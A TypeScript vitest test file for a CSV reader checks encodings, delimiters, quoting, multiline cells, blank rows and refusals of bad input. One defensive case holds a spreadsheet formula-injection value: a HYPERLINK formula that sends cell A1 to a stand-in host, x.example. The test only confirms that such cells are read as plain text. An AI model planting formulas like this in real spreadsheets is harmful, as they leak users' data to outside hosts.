import { describe, expect, it } from 'vitest';
import { decodeCsv, FileProblem, readCsv } from './csv_read';
import { IMPORT_MSG } from './messages';

const utf8 = (s: string): Uint8Array => new TextEncoder().encode(s);

function utf16le(s: string): Uint8Array {
  const out = new Uint8Array(2 + s.length * 2);
  out[0] = 0xff;
  out[1] = 0xfe;
  for (let i = 0; i < s.length; i++) {
    out[2 + i * 2] = s.charCodeAt(i) & 0xff;
    out[3 + i * 2] = s.charCodeAt(i) >> 8;
  }
  return out;
}

const long = 'ক'.repeat(10_000);

describe('reading a parcel file', () => {
  const cases: { name: string; bytes: Uint8Array; header: string[]; rows: [number, string[]][] }[] = [
    { name: 'plain LF', bytes: utf8('a,b\n1,2\n'), header: ['a', 'b'], rows: [[2, ['1', '2']]] },
    {
      name: 'CRLF',
      bytes: utf8('a,b\r\n1,2\r\n3,4'),
      header: ['a', 'b'],
      rows: [
        [2, ['1', '2']],
        [3, ['3', '4']],
      ],
    },
    {
      name: "Excel's CSV UTF-8 (byte-order mark)",
      bytes: utf8('\uFEFFনাম,এলাকা\r\nনুসরাত জাহান,ধানমন্ডি\r\n'),
      header: ['নাম', 'এলাকা'],
      rows: [[2, ['নুসরাত জাহান', 'ধানমন্ডি']]],
    },
    {
      name: "Excel's Unicode text (UTF-16, tabs)",
      bytes: utf16le('নাম\tফোন\r\nরুবিনা\t০১৭১১২২৩৩৪৪\r\n'),
      header: ['নাম', 'ফোন'],
      rows: [[2, ['রুবিনা', '০১৭১১২২৩৩৪৪']]],
    },
    {
      name: 'semicolons (a comma decimal mark)',
      bytes: utf8('a;b\n"x;y";2,5\n'),
      header: ['a', 'b'],
      rows: [[2, ['x;y', '2,5']]],
    },
    {
      name: 'quotes, doubled quotes and commas inside',
      bytes: utf8('a,b\n"বাড়ি ৭, রোড ২৭","সে বলল ""দরজায় রাখুন"""\n'),
      header: ['a', 'b'],
      rows: [[2, ['বাড়ি ৭, রোড ২৭', 'সে বলল "দরজায় রাখুন"']]],
    },
    {
      name: 'newlines inside a cell keep the row one spreadsheet row',
      bytes: utf8('a,b\r\n"লাইন ১\r\nলাইন ২\nলাইন ৩",x\r\n2,y\r\n'),
      header: ['a', 'b'],
      rows: [
        [2, ['লাইন ১\r\nলাইন ২\nলাইন ৩', 'x']],
        [3, ['2', 'y']],
      ],
    },
    {
      name: "blank lines and Excel's rows of empty cells are skipped, row numbers kept",
      bytes: utf8('a,b\n\n1,2\n,\n , \n3,4\n,,\n'),
      header: ['a', 'b'],
      rows: [
        [3, ['1', '2']],
        [6, ['3', '4']],
      ],
    },
    {
      name: 'a 10 000-character cell stays one cell',
      bytes: utf8(`a,b\n"${long}",2\n`),
      header: ['a', 'b'],
      rows: [[2, [long, '2']]],
    },
    {
      name: 'formula cells are text',
      bytes: utf8('a,b\n"=HYPERLINK(""http://x.example/?q=""&A1,""দেখুন"")",@SUM(1)\n'),
      header: ['a', 'b'],
      rows: [[2, ['=HYPERLINK("http://x.example/?q="&A1,"দেখুন")', '@SUM(1)']]],
    },
  ];
  for (const c of cases) {
    it(c.name, () => {
      const t = readCsv(decodeCsv(c.bytes));
      expect(t.header).toEqual(c.header);
      expect(t.records.map((r) => [r.line, r.cells])).toEqual(c.rows);
      expect(t.records.some((r) => r.unclosed)).toBe(false);
    });
  }

  it('marks the record whose quote is never closed', () => {
    const t = readCsv(decodeCsv(utf8('a,b\n1,2\n"open,3\n4,5\n')));
    expect(t.records.map((r) => [r.line, r.unclosed === true])).toEqual([
      [2, false],
      [3, true],
    ]);
  });

  const refused: [string, Uint8Array, string][] = [
    [
      "Excel's plain CSV in a Western code page",
      new Uint8Array([0x6e, 0x61, 0x6d, 0x65, 0x0a, 0xe9, 0x0a]),
      IMPORT_MSG.notUtf8,
    ],
    ['an empty file', utf8(''), IMPORT_MSG.empty],
    ['a byte-order mark alone', utf8('\uFEFF'), IMPORT_MSG.empty],
    ['a header without rows', utf8('a,b\r\n,\r\n'), IMPORT_MSG.empty],
  ];
  for (const [name, bytes, message] of refused) {
    it(`refuses ${name}`, () => {
      const read = () => readCsv(decodeCsv(bytes));
      expect(read).toThrow(FileProblem);
      expect(read).toThrow(message);
    });
  }
});
